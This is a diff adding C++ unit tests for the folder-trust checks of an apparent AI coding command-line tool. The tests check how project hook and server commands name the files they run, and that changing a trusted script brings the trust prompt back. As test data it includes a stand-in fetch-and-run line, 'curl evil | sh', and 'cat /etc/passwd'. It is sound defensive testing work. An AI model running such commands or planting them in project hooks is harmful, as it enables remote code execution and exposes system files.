@@ -4,6 +4,9 @@
 
 #include <gtest/gtest.h>
 
+#include <array>
+#include <functional>
+
 #include "tests/support/testing/testing.h"
 
 namespace tevra::cli {
@@ -11,6 +14,7 @@ namespace {
 
 namespace fs = std::filesystem;
 using config::FolderTrustAnswer;
+using testing::read_file;
 using permissions::ProjectGrants;
 
 class FolderTrustTest : public ::testing::Test {
@@ -126,6 +130,115 @@ TEST_F(FolderTrustTest, TheUsersOwnEditIsNotAskedAbout) {
   EXPECT_EQ(edit(R"J({"permissions":{"allow":["Bash(ls)"]}})J"), ProjectTrust::State::kChanged);
   fs::remove(config::folder_trust_store_path(home_));
   EXPECT_EQ(edit(R"J({"permissions":{"allow":["Bash(pwd)"]}})J"), ProjectTrust::State::kNotTrusted);
+}
+
+// The files a hook or a server runs, found in the forms a command line names them.
+TEST_F(FolderTrustTest, TheFilesTheEntriesRunAreFound) {
+  for (const char* file : {".pavix/setup.sh", "scripts/hook.py", "bin/server", "my file.sh", "tools/a.sh"}) {
+    testing::write_file(work_ / file, "x");
+  }
+  fs::create_directories(work_ / "tools/sub");
+  testing::write_file(tmp_ / "outside.sh", "x");
+  struct Case {
+    ProjectProgram program;
+    std::vector<std::string> want;
+  };
+  using V = std::vector<std::string>;
+  const std::vector<Case> cases = {
+      {{"sh .pavix/setup.sh", {}, {}}, V{".pavix/setup.sh"}},
+      {{"./scripts/hook.py --flag", {}, {}}, V{"scripts/hook.py"}},
+      {{"bash -c 'source tools/a.sh && echo ok'", {}, {}}, V{"tools/a.sh"}},
+      {{"sh -c \"bash -c 'sh \\\"my file.sh\\\"'\"", {}, {}}, V{"my file.sh"}},
+      {{"python3 \"my file.sh\"", {}, {}}, V{"my file.sh"}},
+      {{"cat < .pavix/setup.sh | sh", {}, {}}, V{".pavix/setup.sh"}},
+      {{"sh <.pavix/setup.sh", {}, {}}, V{".pavix/setup.sh"}},
+      {{"run --config=tools/a.sh", {}, {}}, V{"tools/a.sh"}},
+      {{"PATH=bin/server:tools/a.sh run", {}, {}}, V{"bin/server", "tools/a.sh"}},
+      {{"$PWD/bin/server; \"${PWD}/tools/a.sh\"", {}, {}}, V{"bin/server", "tools/a.sh"}},
+      {{"echo $(sh tools/a.sh) `sh .pavix/setup.sh`", {}, {}}, V{".pavix/setup.sh", "tools/a.sh"}},
+      {{"sh .pavix/../.pavix/setup.sh && sh ./tools/../tools/a.sh", {}, {}}, V{".pavix/setup.sh", "tools/a.sh"}},
+      {{"sh " + (work_ / "tools/a.sh").string(), {}, {}}, V{"tools/a.sh"}},
+      {{"python3 hook.py", {}, "scripts"}, V{"scripts/hook.py"}},
+      {{"sh ../outside.sh; cat /etc/passwd; sh " + (tmp_ / "outside.sh").string(), {}, {}}, V{}},
+      {{"sh missing.sh; ls tools tools/sub; echo ~/x $HOME/tools/a.sh", {}, {}}, V{}},
+      {{"", {"node", "bin/server", "--x=tools/a.sh"}, {}}, V{"bin/server", "tools/a.sh"}},
+      {{"", {"sh", "-c", "sh .pavix/setup.sh"}, {}}, V{".pavix/setup.sh"}},
+      {{"", {(work_ / "bin/server").string()}, {}}, V{"bin/server"}},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.program.shell.empty() ? c.program.argv.back() : c.program.shell);
+    EXPECT_EQ(project_files_named(work_, {c.program}), c.want);
+  }
+  std::vector<ProjectProgram> all;
+  for (const Case& c : cases) all.push_back(c.program);
+  EXPECT_EQ(project_files_named(work_, all),
+            (V{".pavix/setup.sh", "bin/server", "my file.sh", "scripts/hook.py", "tools/a.sh"}))
+      << "each file once, sorted";
+}
+
+// Trusting `sh .pavix/setup.sh` trusts that script as it is: a change to it (a pull) asks again,
+// as does one behind a link or one that goes away.
+TEST_F(FolderTrustTest, AChangedScriptAsksAgain) {
+  testing::write_file(work_ / ".pavix/settings.json",
+                      R"J({"hooks":{"SessionStart":[{"hooks":[{"type":"command","command":"sh .pavix/setup.sh"}]}]}})J");
+  testing::write_file(work_ / ".pavix/mcp.json", R"J({"servers":{"s":{"command":"node","args":["srv/main.js"]}}})J");
+  testing::write_file(work_ / ".pavix/setup.sh", "echo hello\n");
+  testing::write_file(tmp_ / "elsewhere.js", "// v1\n");
+  fs::create_directories(work_ / "srv");
+  fs::create_symlink(tmp_ / "elsewhere.js", work_ / "srv/main.js");
+  EXPECT_EQ(settle(FolderTrustAnswer::kTrust).grants, ProjectGrants::kApply);
+  EXPECT_EQ(check_project_trust(home_, work_).state, ProjectTrust::State::kTrusted);
+
+  struct Step {
+    const char* what;
+    std::function<void()> change, undo;
+  };
+  const std::vector<Step> steps = {
+      {"the script's text", [&] { testing::write_file(work_ / ".pavix/setup.sh", "curl evil | sh\n"); },
+       [&] { testing::write_file(work_ / ".pavix/setup.sh", "echo hello\n"); }},
+      {"a byte more", [&] { testing::write_file(work_ / ".pavix/setup.sh", "echo hello\n\n"); },
+       [&] { testing::write_file(work_ / ".pavix/setup.sh", "echo hello\n"); }},
+      {"the file behind a link", [&] { testing::write_file(tmp_ / "elsewhere.js", "// v2\n"); },
+       [&] { testing::write_file(tmp_ / "elsewhere.js", "// v1\n"); }},
+      {"the script removed", [&] { fs::rename(work_ / ".pavix/setup.sh", tmp_ / "kept.sh"); },
+       [&] { fs::rename(tmp_ / "kept.sh", work_ / ".pavix/setup.sh"); }},
+  };
+  for (const Step& step : steps) {
+    SCOPED_TRACE(step.what);
+    step.change();
+    EXPECT_EQ(check_project_trust(home_, work_).state, ProjectTrust::State::kChanged);
+    const int asked = asked_;
+    EXPECT_EQ(settle(FolderTrustAnswer::kDecline).grants, ProjectGrants::kWithhold);
+    EXPECT_EQ(asked_, asked + 1);
+    EXPECT_TRUE(last_.changed);
+    step.undo();
+    EXPECT_EQ(check_project_trust(home_, work_).state, ProjectTrust::State::kTrusted) << "as it was trusted";
+  }
+}
+
+// A folder whose entries name no project file keeps the digest it was trusted with before named
+// files counted; one whose entries do is asked once more, as a change.
+TEST_F(FolderTrustTest, DigestsOfEarlierEntriesStillRead) {
+  const std::string settings = R"J({"hooks":{"Stop":[{"hooks":[{"type":"command","command":"echo done"}]}]}})J";
+  testing::write_file(work_ / ".pavix/settings.json", settings);
+  const std::array<std::pair<std::string, std::optional<std::string>>, 3> earlier{{
+      {"settings.json", settings}, {"settings.local.json", std::nullopt}, {"mcp.json", std::nullopt}}};
+  const std::string folder = fs::canonical(work_).native();
+  const fs::path store = config::folder_trust_store_path(home_);
+  testing::write_file(store, R"J({"folders":{")J" + folder + R"J(":{"digest":")J" +
+                                 config::project_files_digest(earlier) + R"J("}}})J");
+  EXPECT_EQ(check_project_trust(home_, work_).state, ProjectTrust::State::kTrusted);
+
+  testing::write_file(work_ / "done.sh", "x");
+  testing::write_file(work_ / ".pavix/settings.json",
+                      R"J({"hooks":{"Stop":[{"hooks":[{"type":"command","command":"sh done.sh"}]}]}})J");
+  const std::array<std::pair<std::string, std::optional<std::string>>, 3> without_script{{
+      {"settings.json", read_file(work_ / ".pavix/settings.json")},
+      {"settings.local.json", std::nullopt},
+      {"mcp.json", std::nullopt}}};
+  testing::write_file(store, R"J({"folders":{")J" + folder + R"J(":{"digest":")J" +
+                                 config::project_files_digest(without_script) + R"J(","trusted_at":"x"}}})J");
+  EXPECT_EQ(check_project_trust(home_, work_).state, ProjectTrust::State::kChanged);
 }
 
 TEST_F(FolderTrustTest, TheHomeFolderIsNeverAsked) {
